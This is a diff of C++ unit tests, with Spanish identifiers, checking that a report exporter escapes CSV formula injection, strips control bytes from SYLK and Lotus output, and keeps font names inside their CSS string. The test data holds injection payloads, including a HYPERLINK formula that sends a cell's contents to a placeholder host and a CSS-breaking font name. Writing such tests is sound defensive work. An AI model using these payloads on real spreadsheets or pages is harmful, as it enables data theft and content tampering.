@@ -341,3 +341,56 @@ TEST(HojaLotus, HoldsAtMost8192RowsOf256Columns) {
 }
 
 }  // namespace
+
+namespace {
+
+// One row of texts, each in a column of its own, in the font `fuente`.
+Documento UnaFila(const std::vector<std::string>& textos, const std::string& fuente = "Arial") {
+  Documento d;
+  d.ancho = 100.0 * static_cast<double>(textos.size()) + 100;
+  d.alto = 200;
+  PaginaInforme& p = d.paginas.emplace_back();
+  for (size_t i = 0; i < textos.size(); ++i) {
+    ElementoInforme e;
+    e.texto = textos[i];
+    e.x = 100.0 * static_cast<double>(i);
+    e.y = 10;
+    e.ancho = 90;
+    e.alto = 16;
+    e.fuente.nombre = fuente;
+    p.elementos.push_back(e);
+  }
+  return d;
+}
+
+// A spreadsheet opening a CSV takes a text that starts as a formula does for a formula: such a
+// text gets a leading quote and stays a text; a whole number stays a number.
+TEST(ExportarHoja, LosTextosQueEmpiezanComoUnaFormulaQuedanTextosEnElCsv) {
+  const Documento d =
+      UnaFila({"=HYPERLINK(\"http://x\"&A1,\"clic\")", "+34 600", "-3", "@SUMA(A1)", "\tx", "\rx", "-", "a=b"});
+  EXPECT_EQ(InformeACsv(d),
+            "\xEF\xBB\xBF\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"clic\"\")\",'+34 600,-3,'@SUMA(A1),'\tx,\"'\rx\",'-,"
+            "a=b\r\n");
+}
+
+// Control bytes are escapes to the readers of SYLK and of the DOS worksheets: they are left
+// out, and a tab becomes a blank.
+TEST(ExportarHoja, SylkYLasHojasDeDosNoLlevanBytesDeControl) {
+  const Documento d = UnaFila({"a\x1B" "b\x01" "c\td"});
+  const std::string sylk = InformeASylk(d);
+  EXPECT_NE(sylk.find(";K\"abc d\"\r\n"), std::string::npos) << sylk;
+  for (HojaLotus h : {HojaLotus::Lotus123, HojaLotus::QuattroPro}) {
+    const std::string hoja = InformeAHojaLotus(d, h).value_or("");
+    EXPECT_NE(hoja.find("abc d"), std::string::npos);
+    EXPECT_EQ(hoja.find("a\x1B"), std::string::npos);
+  }
+}
+
+// A quote or a backslash in a font's name stays inside the CSS string of the style attribute.
+TEST(ExportarDocumento, LaFuenteNoSaleDeSuCadenaCss) {
+  const Documento d = UnaFila({"x"}, "A\\B'C;color:red");
+  for (const std::string& r : {InformeAXhtml(d), InformeAHtml(d)})
+    EXPECT_NE(r.find("font-family:'A\\\\B\\'C;color:red',sans-serif;"), std::string::npos) << r;
+}
+
+}  // namespace
